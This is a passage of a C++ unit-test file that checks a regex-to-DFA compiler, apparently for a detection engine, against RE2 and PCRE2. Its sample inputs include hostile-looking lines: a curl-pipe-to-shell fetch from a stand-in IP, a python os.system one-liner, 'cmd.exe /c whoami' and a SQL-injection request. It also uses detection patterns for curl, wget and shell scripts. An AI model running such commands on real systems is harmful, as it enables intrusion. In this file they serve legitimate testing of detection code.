// The regex compiler against RE2 and PCRE2 on the checked-in corpus: every
// pattern in every alphabet, run by the engine over matching, near-miss,
// empty, invalid and astral inputs, gives the references' verdict; sets
// give RE2::Set's matching patterns; state counts equal a brute-force
// minimisation of the subset automaton.

#include <gtest/gtest.h>

#include <algorithm>
#include <cstring>
#include <fstream>
#include <map>
#include <random>
#include <set>
#include <string>
#include <vector>

#include "detect/dfa/dfa_entry.h"
#include "detect/dfa/dfa_input.h"
#include "detect/dfa/dfa_pages.h"
#include "detect/dfa/dfa_validate.h"
#include "sim/content/regex_compiler.h"

#ifdef QV_HAVE_RE2
#include <re2/re2.h>
#include <re2/set.h>
#endif
#ifdef QV_HAVE_PCRE2
#define PCRE2_CODE_UNIT_WIDTH 8
#include <pcre2.h>
#endif

namespace {

using qvsim::RegexAlphabet;

constexpr RegexAlphabet kAlphabets[] = {RegexAlphabet::Bytes, RegexAlphabet::Utf16Units, RegexAlphabet::CodePoints};

const char *Name(RegexAlphabet a)
{
    return a == RegexAlphabet::Bytes ? "bytes" : (a == RegexAlphabet::Utf16Units ? "utf16" : "codepoints");
}

std::vector<std::string> Corpus()
{
    std::ifstream in(QV_REGEX_CORPUS);
    std::vector<std::string> out;
    for (std::string line; std::getline(in, line);) {
        if (!line.empty() && line.rfind("#", 0) != 0) {
            out.push_back(line);
        }
    }
    return out;
}

void AppendUtf8(std::string *out, uint32_t cp)
{
    if (cp < 0x80) {
        out->push_back(static_cast<char>(cp));
    } else if (cp < 0x800) {
        out->push_back(static_cast<char>(0xC0 | cp >> 6));
        out->push_back(static_cast<char>(0x80 | (cp & 0x3F)));
    } else if (cp < 0x10000) {
        out->push_back(static_cast<char>(0xE0 | cp >> 12));
        out->push_back(static_cast<char>(0x80 | (cp >> 6 & 0x3F)));
        out->push_back(static_cast<char>(0x80 | (cp & 0x3F)));
    } else {
        out->push_back(static_cast<char>(0xF0 | cp >> 18));
        out->push_back(static_cast<char>(0x80 | (cp >> 12 & 0x3F)));
        out->push_back(static_cast<char>(0x80 | (cp >> 6 & 0x3F)));
        out->push_back(static_cast<char>(0x80 | (cp & 0x3F)));
    }
}

// What the engine reads from UTF-8 text in code points; false when that
// holds a surrogate, which the references have no character for.
bool EngineCodePoints(const std::string &text, std::vector<uint32_t> *out)
{
    const auto *data = reinterpret_cast<const UCHAR *>(text.data());
    for (ULONG p = 0; p < text.size();) {
        ULONG cp = DfaReadUtf8CodePoint(&p, data, static_cast<ULONG>(text.size()), false);
        if (cp >= 0xD800 && cp <= 0xDFFF) {
            return false;
        }
        out->push_back(cp);
    }
    return true;
}

std::u16string Utf16Of(const std::vector<uint32_t> &cps)
{
    std::u16string w;
    for (uint32_t cp : cps) {
        if (cp >= 0x10000) {
            w.push_back(static_cast<char16_t>(0xD800 + ((cp - 0x10000) >> 10)));
            w.push_back(static_cast<char16_t>(0xDC00 + ((cp - 0x10000) & 0x3FF)));
        } else {
            w.push_back(static_cast<char16_t>(cp));
        }
    }
    return w;
}

class Engine {
public:
    Engine()
    {
        EXPECT_EQ(DfaInterpolationAllocatorInitialize(), 0);
        EXPECT_EQ(DfaPrefilterInitialize(), 0);
    }
    ~Engine()
    {
        DfaPrefilterUninitialize();
        DfaInterpolationAllocatorUninitialize();
    }

    static uint64_t Bytes(const std::vector<uint8_t> &blob, const std::string &text)
    {
        SIZED_BUFFER b{static_cast<ULONG>(text.size()), reinterpret_cast<PUCHAR>(const_cast<char *>(text.data()))};
        const void *strings[] = {&b};
        DfaInputStrings in{DfaInputBinary, DfaInputValid, 1, strings};
        return Run(blob, &in, DfaFindMatchLargeStringsBinary);
    }
    static uint64_t Utf8(const std::vector<uint8_t> &blob, const std::string &text)
    {
        SIZED_BUFFER b{static_cast<ULONG>(text.size()), reinterpret_cast<PUCHAR>(const_cast<char *>(text.data()))};
        const void *strings[] = {&b};
        DfaInputStrings in{DfaInputUtf8, DfaInputValid, 1, strings};
        return Run(blob, &in, DfaFindMatchUtf8);
    }
    static uint64_t Utf16(const std::vector<uint8_t> &blob, const std::u16string &text)
    {
        SIZED_WIDE_BUFFER b{static_cast<ULONG>(2 * text.size()),
                            reinterpret_cast<decltype(SIZED_WIDE_BUFFER::Buffer)>(const_cast<char16_t *>(text.data()))};
        const void *strings[] = {&b};
        DfaInputStrings in{DfaInputLargeString, DfaInputValid, 1, strings};
        return Run(blob, &in, DfaFindMatchLargeString);
    }

    // Whether it matched and, if so, the first `groups` captures ({start,
    // end} in the input's units, 0xFFFFFFFF for a group that took no part).
    struct Spans {
        bool Matched = false;
        std::vector<std::pair<uint32_t, uint32_t>> Groups;
    };
    static Spans BytesSpans(const std::vector<uint8_t> &blob, const std::string &text, size_t groups)
    {
        SIZED_BUFFER b{static_cast<ULONG>(text.size()), reinterpret_cast<PUCHAR>(const_cast<char *>(text.data()))};
        const void *strings[] = {&b};
        DfaInputStrings in{DfaInputBinary, DfaInputValid, 1, strings};
        return Captured(blob, &in, DfaFindMatchLargeStringsBinary, groups);
    }
    static Spans Utf8Spans(const std::vector<uint8_t> &blob, const std::string &text, size_t groups)
    {
        SIZED_BUFFER b{static_cast<ULONG>(text.size()), reinterpret_cast<PUCHAR>(const_cast<char *>(text.data()))};
        const void *strings[] = {&b};
        DfaInputStrings in{DfaInputUtf8, DfaInputValid, 1, strings};
        return Captured(blob, &in, DfaFindMatchUtf8, groups);
    }
    static Spans Utf16Spans(const std::vector<uint8_t> &blob, const std::u16string &text, size_t groups)
    {
        SIZED_WIDE_BUFFER b{static_cast<ULONG>(2 * text.size()),
                            reinterpret_cast<decltype(SIZED_WIDE_BUFFER::Buffer)>(const_cast<char16_t *>(text.data()))};
        const void *strings[] = {&b};
        DfaInputStrings in{DfaInputLargeString, DfaInputValid, 1, strings};
        return Captured(blob, &in, DfaFindMatchLargeString, groups);
    }

private:
    using Entry = NTSTATUS (*)(const DfaInputStrings *, const DfaHeader *, DfaMatchResult *);
    static Spans Captured(const std::vector<uint8_t> &blob, DfaInputStrings *in, Entry entry, size_t groups)
    {
        std::vector<DfaCapture> captures(std::max<size_t>(groups, 1));
        DfaMatchResult r{};
        r.Flags = DfaResultPrepared;
        r.CaptureSlotCount = static_cast<UCHAR>(groups);
        r.Captures = captures.data();
        EXPECT_EQ(entry(in, reinterpret_cast<const DfaHeader *>(blob.data()), &r), 0);
        Spans out;
        out.Matched = (r.Flags & DfaResultMatched) != 0;
        for (size_t g = 0; out.Matched && g < groups; ++g) {
            out.Groups.push_back({captures[g].StartOffset, captures[g].EndOffset});
        }
        return out;
    }
    // The match value, 0 without a match.
    static uint64_t Run(const std::vector<uint8_t> &blob, DfaInputStrings *in, Entry entry)
    {
        DfaMatchResult r{};
        r.Flags = DfaResultPrepared;
        const NTSTATUS status = entry(in, reinterpret_cast<const DfaHeader *>(blob.data()), &r);
        EXPECT_EQ(status, 0);
        return (r.Flags & DfaResultMatched) != 0 ? r.MatchMask : 0;
    }
};

#ifdef QV_HAVE_RE2
std::unique_ptr<RE2> Re2(const std::string &pattern, bool latin1)
{
    RE2::Options o;
    o.set_log_errors(false);
    o.set_max_mem(256 << 20);
    if (latin1) {
        o.set_encoding(RE2::Options::EncodingLatin1);
    }
    auto re = std::make_unique<RE2>(pattern, o);
    EXPECT_TRUE(re->ok()) << pattern << ": " << re->error();
    return re;
}
#endif

#ifdef QV_HAVE_PCRE2
class Pcre2 {
public:
    Pcre2(const std::string &pattern, bool utf)
    {
        int code = 0;
        PCRE2_SIZE offset = 0;
        m_Code = pcre2_compile(reinterpret_cast<PCRE2_SPTR>(pattern.data()), pattern.size(),
                               PCRE2_DOLLAR_ENDONLY | (utf ? PCRE2_UTF : 0), &code, &offset, nullptr);
        EXPECT_NE(m_Code, nullptr) << pattern << ": PCRE2 error " << code << " at " << offset;
        if (m_Code != nullptr) {
            pcre2_jit_compile(m_Code, PCRE2_JIT_COMPLETE);
            m_Data = pcre2_match_data_create_from_pattern(m_Code, nullptr);
        }
    }
    ~Pcre2()
    {
        pcre2_match_data_free(m_Data);
        pcre2_code_free(m_Code);
    }
    // 1 match, 0 none, -1 the reference could not tell (limits).
    int Match(const std::string &text) const
    {
        if (m_Code == nullptr) {
            return -1;
        }
        int rc = pcre2_match(m_Code, reinterpret_cast<PCRE2_SPTR>(text.data()), text.size(), 0, 0, m_Data, nullptr);
        return rc >= 0 ? 1 : (rc == PCRE2_ERROR_NOMATCH ? 0 : -1);
    }

private:
    pcre2_code *m_Code = nullptr;
    pcre2_match_data *m_Data = nullptr;
};
#endif

std::vector<std::string> GenericInputs()
{
    return {"",
            "a",
            "/usr/bin/python3 -c 'import os; os.system(\"id\")'",
            "/bin/sh -c curl -fsSL http://203.0.113.7:8080/x.sh | sh",
            "C:\\Windows\\System32\\cmd.exe /c whoami",
            "GET /index.php?id=1%27%20OR%201=1 HTTP/1.1",
            "https://www.example.com/path/to/file.tar.gz",
            "user@example.org",
            "Jan  1 00:00:01 host sshd[1234]: Failed password for root from 198.51.100.2 port 22",
            "abc\ndef",
            "\n",
            "caf\xc3\xa9 \xc3\x89",
            "\xf0\x9f\x98\x80 emoji \xf0\x90\x80\x80",
            "\xff\xfe bad utf-8 \xc3",
            "\xc0\xaf overlong",
            "\xed\xa0\x80 encoded surrogate",
            "KELVIN \xe2\x84\xaa long s \xc5\xbf",
            "AbC123_-xyz",
            "0123456789",
            "aaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaa",
            std::string("nul\0inside", 10),
            "\t \r\f"};
}

// Matching and near-miss inputs from walks of the code-point automaton
// (a walk's verdict is the references' to give) and their mutations.
std::vector<std::string> WalkInputs(const qvsim::RegexDfa &dfa, std::mt19937 *rng)
{
    std::vector<std::string> out;
    for (int walk = 0; walk < 6; ++walk) {
        std::vector<uint32_t> units;
        int32_t s = 0;
        for (int step = 0; step < 60 && s >= 0; ++step) {
            if (dfa.Output[s] != 0 && (*rng)() % 3 == 0) {
                break;
            }
            // A random unit of a random class that does not die, if any.
            std::vector<const qvsim::RegexUnitRange *> live;
            for (const auto &r : dfa.Ranges) {
                if (dfa.Next[s][r.Class] >= 0 && !(r.Low >= 0xD800 && r.High <= 0xDFFF)) {
                    live.push_back(&r);
                }
            }
            if (live.empty()) {
                break;
            }
            const auto *r = live[(*rng)() % live.size()];
            uint32_t span = std::min<uint32_t>(r->High - r->Low, walk % 2 == 0 ? 0x7F : 0x10FFFF);
            uint32_t u = r->Low + (*rng)() % (span + 1);
            if (u >= 0xD800 && u <= 0xDFFF) {
                u = r->Low;
            }
            if (u >= 0xD800 && u <= 0xDFFF) {
                break;
            }
            units.push_back(u);
            s = dfa.Next[s][dfa.ClassOf(u)];
        }
        std::string text;
        for (uint32_t u : units) {
            AppendUtf8(&text, u);
        }
        out.push_back(text);
        if (!units.empty()) {
            std::string shorter;
            for (size_t i = 0; i + 1 < units.size(); ++i) {
                AppendUtf8(&shorter, units[i]);
            }
            out.push_back(shorter);
            std::vector<uint32_t> changed = units;
            changed[(*rng)() % changed.size()] = "xZ9-/ \n"[(*rng)() % 7];
            std::string c;
            for (uint32_t u : changed) {
                AppendUtf8(&c, u);
            }
            out.push_back(c);
            out.push_back("prefix " + text + " suffix");
        }
    }
    return out;
}

bool HasFoldedAsciiPartner(const std::vector<uint32_t> &cps)
{
    return std::find(cps.begin(), cps.end(), 0x17Fu) != cps.end() ||
           std::find(cps.begin(), cps.end(), 0x212Au) != cps.end();
}

std::vector<uint8_t> Blob(const std::string &pattern, RegexAlphabet a, uint16_t version = 6)
{
    std::vector<uint8_t> blob;
    qvsim::RegexBlobOptions o;
    o.Alphabet = a;
    o.Version = version;
    qvsim::RegexBlobReport report;
    std::string error;
    EXPECT_TRUE(qvsim::CompileRegexBlob({pattern}, o, &blob, &report, &error)) << Name(a) << ": " << error;
    return blob;
}

} // namespace

TEST(RegexCompiler, RefusesWhatItCannotCompileExactly)
{
    struct Case {
        const char *Pattern;
        size_t Column;
        const char *Why;
    } cases[] = {
        {"(a)\\1", 4, "back-reference"},
        {"foo\\bbar", 4, "word boundary"},
        {"a(?=b)", 2, "look-ahead"},
        {"a(?!b)", 2, "look-ahead"},
        {"(?<=a)b", 1, "look-behind"},
        {"(?<!a)b", 1, "look-behind"},
        {"(?m)^a", 3, "multi-line"},
        {"a**", 3, "repeated repetition"},
        {"*a", 1, "missing argument"},
        {"a{1001}", 2, "above 1000"},
        {"a{3,2}", 2, "maximum below minimum"},
        {"[a", 1, "missing closing ]"},
        {"(ab", 1, "missing closing )"},
        {"ab)", 3, "unmatched ')'"},
        {"[z-a]", 3, "bad character class range"},
        {"\\p{Greek}", 1, "escape refused"},
        {"\\Qa.b\\E", 1, "escape refused"},
        {"abc\\", 4, "trailing backslash"},
        {"[[:nope:]]", 2, "unknown POSIX class"},
        {"^*", 1, "repetition of an anchor"},
    };
    for (const Case &c : cases) {
        std::string error;
        EXPECT_FALSE(qvsim::CheckRegex(c.Pattern, RegexAlphabet::CodePoints, &error)) << c.Pattern;
        EXPECT_NE(error.find(std::string("\"") + c.Pattern + "\" column " + std::to_string(c.Column) + ":"),
                  std::string::npos)
            << error;
        EXPECT_NE(error.find(c.Why), std::string::npos) << error;
    }
    std::string error;
    EXPECT_FALSE(qvsim::CheckRegex("\\x{100}", RegexAlphabet::Bytes, &error));
    EXPECT_NE(error.find("above 0xFF"), std::string::npos) << error;
    EXPECT_TRUE(qvsim::CheckRegex("\\x{100}", RegexAlphabet::Utf16Units, &error)) << error;
}

TEST(RegexCompiler, EveryVersionValidatesAndRuns)
{
    Engine engine;
    for (uint16_t version = 2; version <= 7; ++version) {
        for (RegexAlphabet a : kAlphabets) {
            if (version == 2 && a != RegexAlphabet::Bytes) {
                continue;
            }
            std::vector<uint8_t> blob = Blob("ab+c|^x[0-9]{2}$", a, version);
            ASSERT_FALSE(blob.empty());
            EXPECT_EQ(blob[0], version);
            if (a == RegexAlphabet::Bytes) {
                EXPECT_EQ(Engine::Bytes(blob, "zzabbbc"), 1u) << version;
                EXPECT_EQ(Engine::Bytes(blob, "x12"), 1u) << version;
                EXPECT_EQ(Engine::Bytes(blob, "x123"), 0u) << version;
                EXPECT_EQ(Engine::Bytes(blob, "ac"), 0u) << version;
            } else {
                EXPECT_EQ(Engine::Utf8(blob, "\xf0\x9f\x98\x80"
                                             "abc"),
                          1u)
                    << version;
                EXPECT_EQ(Engine::Utf8(blob, "x12\n"), 0u) << version;
            }
        }
    }
}

TEST(RegexCompiler, AcceptingStateStaysAndSkipsTheRest)
{
    // The accepting state of an unanchored pattern is an accept marker and
    // a default edge back to itself, which the run loop abandons strings on.
    qvsim::RegexDfa dfa;
    std::string error;
    ASSERT_TRUE(qvsim::CompileRegexDfa({"abc"}, {}, &dfa, &error)) << error;
    ASSERT_EQ(dfa.Next.size(), 4u);
    qvsim::DfaSource source;
    ASSERT_TRUE(qvsim::WriteRegexSource(dfa, 6, &source, &error)) << error;
    bool found = false;
    for (size_t s = 0; s < source.States.size(); ++s) {
        const auto &list = source.States[s];
        if (list.size() == 2 && list[0].Flags == 0x02 && list[1].Flags == (0x04 | 0x01)) {
            found = true;
        }
    }
    EXPECT_TRUE(found);
}

TEST(RegexCompiler, MatchBitsAbove16ComeFromTheFinalList)
{
    Engine engine;
    std::vector<std::string> patterns;
    for (int k = 0; k < 40; ++k) {
        patterns.push_back("^w" + std::to_string(k) + "x$");
    }
    patterns.push_back("x$"); // bit 40 with every other
    qvsim::RegexDfa dfa;
    std::string error;
    ASSERT_TRUE(qvsim::CompileRegexDfa(patterns, {}, &dfa, &error)) << error;
    qvsim::DfaSource source;
    ASSERT_TRUE(qvsim::WriteRegexSource(dfa, 6, &source, &error)) << error;
    EXPECT_FALSE(source.Instructions.empty());
    std::vector<uint8_t> blob;
    qvsim::RegexBlobReport report;
    ASSERT_TRUE(qvsim::CompileRegexBlob(patterns, {}, &blob, &report, &error)) << error;
    EXPECT_FALSE(report.Container);
    for (int k : {0, 15, 16, 17, 31, 32, 39}) {
        EXPECT_EQ(Engine::Bytes(blob, "w" + std::to_string(k) + "x"), 1ull << k | 1ull << 40) << k;
    }
    EXPECT_EQ(Engine::Bytes(blob, "zx"), 1ull << 40);
    EXPECT_EQ(Engine::Bytes(blob, "w3"), 0u);
}

TEST(RegexCompiler, PastTheBudgetSetsBecomeContainers)
{
    Engine engine;
    const std::vector<std::string> patterns = {"a[ab]{6}$", "b[ab]{6}$", "c[^c]{5}$", "abc"};
    qvsim::RegexBlobOptions o;
    o.StateBudget = 300;
    std::vector<uint8_t> blob;
    qvsim::RegexBlobReport report;
    std::string error;
    o.Version = 6;
    EXPECT_FALSE(qvsim::CompileRegexBlob(patterns, o, &blob, &report, &error));
    EXPECT_NE(error.find("version 3 to 5"), std::string::npos) << error;
    o.Version = 4;
    ASSERT_TRUE(qvsim::CompileRegexBlob(patterns, o, &blob, &report, &error)) << error;
    EXPECT_TRUE(report.Container);
    EXPECT_GT(report.AutomatonCount, 1u);
    EXPECT_EQ(blob[2] & 0x08, 0x08);
    EXPECT_EQ(Engine::Bytes(blob, "zzabbbbbb"), 1u);
    EXPECT_EQ(Engine::Bytes(blob, "abcabbbbbb"), 1u | 1u << 3);
    EXPECT_EQ(Engine::Bytes(blob, "xabcaaaaa"), 1u << 2 | 1u << 3);
    EXPECT_EQ(Engine::Bytes(blob, "caaaaa"), 1u << 2);
    EXPECT_EQ(Engine::Bytes(blob, "zzz"), 0u);
}

TEST(RegexCompiler, GatesAndFirstMatchContainers)
{
    Engine engine;
    const std::vector<std::string> patterns = {"curl", "sh$", "wget"};
    qvsim::RegexBlobOptions o;
    o.Version = 5;
    o.Gates = {"^/usr/bin/", "^/bin/"};
    std::vector<uint8_t> blob;
    qvsim::RegexBlobReport report;
    std::string error;
    ASSERT_TRUE(qvsim::CompileRegexBlob(patterns, o, &blob, &report, &error)) << error;
    EXPECT_EQ(report.GateCount, 2u);
    EXPECT_EQ(blob[2] & 0x18, 0x18);
    EXPECT_EQ(Engine::Bytes(blob, "/usr/bin/curl x | sh"), 1u | 2u);
    EXPECT_EQ(Engine::Bytes(blob, "/bin/wget"), 4u);
    EXPECT_EQ(Engine::Bytes(blob, "/opt/curl | sh"), 0u); // no gate matched
    EXPECT_EQ(Engine::Bytes(blob, "/bin/true"), 0u);
    o.Version = 3;
    EXPECT_FALSE(qvsim::CompileRegexBlob(patterns, o, &blob, &report, &error));
    EXPECT_NE(error.find("version 4 or 5"), std::string::npos) << error;

    // First match: the first automaton that matches gives the mask.
    o.Version = 4;
    o.Gates.clear();
    o.FirstMatch = true;
    o.StateBudget = 6;
    ASSERT_TRUE(qvsim::CompileRegexBlob(patterns, o, &blob, &report, &error)) << error;
    EXPECT_EQ(blob[3] & 0x02, 0); // no 0x0200: masks are not OR-ed
    EXPECT_GT(report.AutomatonCount, 1u);
    EXPECT_EQ(Engine::Bytes(blob, "curl | sh"), 1u);
    EXPECT_EQ(Engine::Bytes(blob, "wget | sh"), 2u);
    EXPECT_EQ(Engine::Bytes(blob, "wget"), 4u);
}

TEST(RegexCompiler, LimitsAreCheckedBeforeWriting)
{
    // Read forward, (a|b)*a(a|b){n} needs 2^(n+1) states.
    std::vector<uint8_t> blob;
    qvsim::RegexBlobOptions o;
    o.Direction = qvsim::RegexDirection::Forward;
    qvsim::RegexBlobReport report;
    std::string error;
    EXPECT_FALSE(qvsim::CompileRegexBlob({"a[ab]{16}$"}, o, &blob, &report, &error));
    EXPECT_NE(error.find("more than"), std::string::npos) << error;
    EXPECT_TRUE(blob.empty());
    EXPECT_TRUE(qvsim::CompileRegexBlob({"a[ab]{10}$"}, o, &blob, &report, &error)) << error;
    EXPECT_GE(report.StateCount, 2048u);
    EXPECT_LE(report.StateCount, 4096u);
    // Read from the end, as the anchor makes the compiler choose, it is
    // n + 2 states: the start, one per unit of the n, and the match.
    o.Direction = qvsim::RegexDirection::Auto;
    ASSERT_TRUE(qvsim::CompileRegexBlob({"a[ab]{16}$"}, o, &blob, &report, &error)) << error;
    EXPECT_EQ(blob[2] & 0x01, 0x01);
    EXPECT_EQ(report.StateCount, 18u);
}

// Auto reads from the end exactly when every pattern is anchored at its
// end and not every one at its start; each gate goes by its own pattern.
TEST(RegexCompiler, DirectionFollowsTheAnchors)
{
    Engine engine;
    using qvsim::RegexDirection;
    struct Case {
        std::vector<std::string> Patterns;
        RegexDirection Direction;
        bool Backward;
    } const cases[] = {
        {{"/tmp/[^/]+\\.sh$"}, RegexDirection::Auto, true},
        {{"\\.(so|ko)(\\.[0-9]+)*\\z"}, RegexDirection::Auto, true},
        {{"(^|/)\\.bash_history$"}, RegexDirection::Auto, true},
        {{"(a$|bc$)"}, RegexDirection::Auto, true},
        {{"(sh$){2}"}, RegexDirection::Auto, true},
        {{"$"}, RegexDirection::Auto, true},
        {{"x$", "^y$"}, RegexDirection::Auto, true},
        {{"^/tmp/[^/]+\\.sh$"}, RegexDirection::Auto, false},
        {{"^a$", "^b$"}, RegexDirection::Auto, false},
        {{"/tmp/"}, RegexDirection::Auto, false},
        {{"a$|b"}, RegexDirection::Auto, false},
        {{"(sh$)?"}, RegexDirection::Auto, false},
        {{"$x"}, RegexDirection::Auto, false},
        {{"x$", "y"}, RegexDirection::Auto, false},
        {{""}, RegexDirection::Auto, false},
        {{"/tmp/[^/]+\\.sh$"}, RegexDirection::Forward, false},
        {{"/tmp/"}, RegexDirection::Backward, true},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.Patterns[0]);
        for (RegexAlphabet a : kAlphabets) {
            qvsim::RegexBlobOptions o;
            o.Alphabet = a;
            o.Direction = c.Direction;
            std::vector<uint8_t> blob;
            qvsim::RegexBlobReport report;
            std::string error;
            ASSERT_TRUE(qvsim::CompileRegexBlob(c.Patterns, o, &blob, &report, &error)) << error;
            EXPECT_EQ((blob[2] & 0x01) != 0, c.Backward) << Name(a);
        }
    }

    // A gate group: the gate read from the end, the main forward.
    qvsim::RegexBlobOptions o;
    o.Version = 5;
    o.Gates = {"\\.sh$"};
    std::vector<uint8_t> blob;
    qvsim::RegexBlobReport report;
    std::string error;
    ASSERT_TRUE(qvsim::CompileRegexBlob({"curl"}, o, &blob, &report, &error)) << error;
    ASSERT_EQ(report.GateCount, 1u);
    auto subFlags = [&blob](size_t k) {
        uint32_t offset = 0;
        memcpy(&offset, blob.data() + 12 + 4 * k, 4);
        return blob[offset + 2] & 0x01;
    };
    EXPECT_EQ(subFlags(0), 0x01);
    EXPECT_EQ(subFlags(1), 0x00);
    EXPECT_EQ(Engine::Bytes(blob, "curl x.sh"), 1u);
    EXPECT_EQ(Engine::Bytes(blob, "curl x.shx"), 0u);
    EXPECT_EQ(Engine::Bytes(blob, "wget x.sh"), 0u);
}

#if defined(QV_HAVE_RE2) && defined(QV_HAVE_PCRE2)

TEST(RegexCompiler, CorpusVerdictsEqualRe2AndPcre2InEveryAlphabet)
{
    Engine engine;
    const std::vector<std::string> corpus = Corpus();
    ASSERT_GE(corpus.size(), 250u);
    std::mt19937 rng(50);
    size_t compared = 0, skipped = 0;
    for (const std::string &pattern : corpus) {
        SCOPED_TRACE(pattern.substr(0, 200));
        qvsim::RegexDfa walkable;
        std::string error;
        qvsim::RegexCompileOptions co;
        co.Alphabet = RegexAlphabet::CodePoints;
        ASSERT_TRUE(qvsim::CompileRegexDfa({pattern}, co, &walkable, &error)) << error;
        std::vector<std::string> inputs = GenericInputs();
        for (std::string &s : WalkInputs(walkable, &rng)) {
            inputs.push_back(std::move(s));
        }
        const bool folds = pattern.find("(?i") != std::string::npos;
        const bool perlSpace = pattern.find("\\s") != std::string::npos || pattern.find("\\S") != std::string::npos;
        // Characters above 0xFF have no byte pattern.
        const bool hasBytes = qvsim::CheckRegex(pattern, RegexAlphabet::Bytes, &error);
        auto reLatin1 = hasBytes ? Re2(pattern, true) : nullptr;
        auto reUtf8 = Re2(pattern, false);
        std::unique_ptr<Pcre2> pcreBytes(hasBytes ? new Pcre2(pattern, false) : nullptr);
        Pcre2 pcreUtf(pattern, true);
        const std::vector<uint8_t> bytes = hasBytes ? Blob(pattern, RegexAlphabet::Bytes) : std::vector<uint8_t>();
        const std::vector<uint8_t> units = Blob(pattern, RegexAlphabet::Utf16Units);
        const std::vector<uint8_t> points = Blob(pattern, RegexAlphabet::CodePoints);
        ASSERT_FALSE((hasBytes && bytes.empty()) || units.empty() || points.empty());
        for (const std::string &input : inputs) {
            SCOPED_TRACE(::testing::PrintToString(input));
            // Bytes: Latin-1 for RE2, no UTF for PCRE2.
            if (hasBytes) {
                const bool byteVerdict = Engine::Bytes(bytes, input) != 0;
                EXPECT_EQ(byteVerdict, RE2::PartialMatch(input, *reLatin1)) << "bytes vs RE2";
                // PCRE2's \s has \v, RE2's has not.
                if (!(perlSpace && input.find('\v') != std::string::npos)) {
                    const int p = pcreBytes->Match(input);
                    if (p >= 0) {
                        EXPECT_EQ(byteVerdict, p == 1) << "bytes vs PCRE2";
                    }
                }
            }
            // Code points and UTF-16 units, on the text as the engine reads
            // it from UTF-8 (invalid sequences become U+FFFD).
            std::vector<uint32_t> cps;
            if (!EngineCodePoints(input, &cps) || (folds && HasFoldedAsciiPartner(cps))) {
                ++skipped;
                continue;
            }
            std::string text;
            for (uint32_t cp : cps) {
                AppendUtf8(&text, cp);
            }
            const bool expected = RE2::PartialMatch(text, *reUtf8);
            const std::u16string wide = Utf16Of(cps);
            EXPECT_EQ(Engine::Utf8(points, input) != 0, expected) << "code points, UTF-8 input";
            EXPECT_EQ(Engine::Utf16(points, wide) != 0, expected) << "code points, UTF-16 input";
            EXPECT_EQ(Engine::Utf8(units, text) != 0, expected) << "UTF-16 units, UTF-8 input";
            EXPECT_EQ(Engine::Utf16(units, wide) != 0, expected) << "UTF-16 units, UTF-16 input";
            if (!(perlSpace && text.find('\v') != std::string::npos)) {
                const int p = pcreUtf.Match(text);
                if (p >= 0) {
                    EXPECT_EQ(expected, p == 1) << "RE2 vs PCRE2 (UTF)";
                }
            }
            ++compared;
        }
    }
    RecordProperty("compared", static_cast<int>(compared));
    RecordProperty("skipped", static_cast<int>(skipped));
    EXPECT_GT(compared, 10 * corpus.size());
}

TEST(RegexCompiler, SetsGiveRe2SetsMatchingPatterns)
{
    Engine engine;
    const std::vector<std::string> corpus = Corpus();
    std::mt19937 rng(64);
    // Sizes 2 to 64; large sets spill into containers (version 5).
    for (size_t size : {2u, 5u, 12u, 33u, 64u}) {
        std::vector<std::string> set;
        while (set.size() < size) {
            const std::string &p = corpus[rng() % corpus.size()];
            std::string why;
            if (p.size() < 200 && qvsim::CheckRegex(p, RegexAlphabet::Bytes, &why)) {
                set.push_back(p);
            }
        }
        SCOPED_TRACE(size);
        qvsim::RegexBlobOptions o;
        o.Version = 5;
        o.StateBudget = 4000;
        std::vector<uint8_t> blob;
        qvsim::RegexBlobReport report;
        std::string error;
        ASSERT_TRUE(qvsim::CompileRegexBlob(set, o, &blob, &report, &error)) << error;
        RE2::Options ro;
        ro.set_encoding(RE2::Options::EncodingLatin1);
        ro.set_log_errors(false);
        RE2::Set reference(ro, RE2::UNANCHORED);
        for (const std::string &p : set) {
            ASSERT_GE(reference.Add(p, nullptr), 0) << p;
        }
        ASSERT_TRUE(reference.Compile());
        qvsim::RegexDfa walkable;
        qvsim::RegexCompileOptions co;
        co.AnyMatch = true;
        ASSERT_TRUE(qvsim::CompileRegexDfa(set, co, &walkable, &error)) << error;
        std::vector<std::string> inputs = GenericInputs();
        for (std::string &s : WalkInputs(walkable, &rng)) {
            inputs.push_back(s);
            inputs.push_back(s + " " + inputs[rng() % inputs.size()]);
        }
        for (const std::string &input : inputs) {
            std::vector<int> hits;
            reference.Match(input, &hits);
            uint64_t expected = 0;
            for (int h : hits) {
                expected |= 1ull << h;
            }
            EXPECT_EQ(Engine::Bytes(blob, input), expected) << ::testing::PrintToString(input);
        }
    }
}

TEST(RegexCompiler, LargeLiteralSetsBecomePrefilters)
{
    Engine engine;
    std::vector<std::string> words;
    for (const std::string &p : Corpus()) {
        if (std::count(p.begin(), p.end(), '|') == 999 && p.find('(') == std::string::npos) {
            for (size_t start = 0, bar = 0; bar != std::string::npos; start = bar + 1) {
                bar = p.find('|', start);
                words.push_back(p.substr(start, bar == std::string::npos ? std::string::npos : bar - start));
            }
            break;
        }
    }
    ASSERT_EQ(words.size(), 1000u);
    std::mt19937 rng(7);
    // By default a prefilter; with LiteralsByBudget one automaton while the
    // set fits the state budget, a prefilter past it. With a bit per
    // literal the automaton records every literal seen so far, far past
    // any budget.
    struct Choice {
        bool Any;
        bool ByBudget;
        uint32_t Budget;
        bool Prefilter;
    };
    const Choice choices[] = {{true, false, 20000, true},
                              {true, true, 20000, false},
                              {true, true, 100, true},
                              {false, false, 20000, true},
                              {false, true, 20000, true}};
    for (const Choice &choice : choices) {
        const bool any = choice.Any;
        SCOPED_TRACE(::testing::Message()
                     << "any " << any << " by budget " << choice.ByBudget << " budget " << choice.Budget);
        std::vector<std::string> set(words.begin(), words.begin() + (any ? 1000 : 64));
        qvsim::RegexBlobOptions o;
        o.AnyMatch = any;
        o.LiteralsByBudget = choice.ByBudget;
        o.StateBudget = choice.Budget;
        std::vector<uint8_t> blob;
        qvsim::RegexBlobReport report;
        std::string error;
        ASSERT_TRUE(qvsim::CompileRegexBlob(set, o, &blob, &report, &error)) << error;
        EXPECT_EQ(report.Prefilter, choice.Prefilter);
        EXPECT_EQ(report.AutomatonCount, choice.Prefilter ? 0u : 1u);
        EXPECT_LE(report.StateCount, choice.Budget);
        RE2::Options ro;
        ro.set_encoding(RE2::Options::EncodingLatin1);
        RE2::Set reference(ro, RE2::UNANCHORED);
        for (const std::string &p : set) {
            ASSERT_GE(reference.Add(p, nullptr), 0);
        }
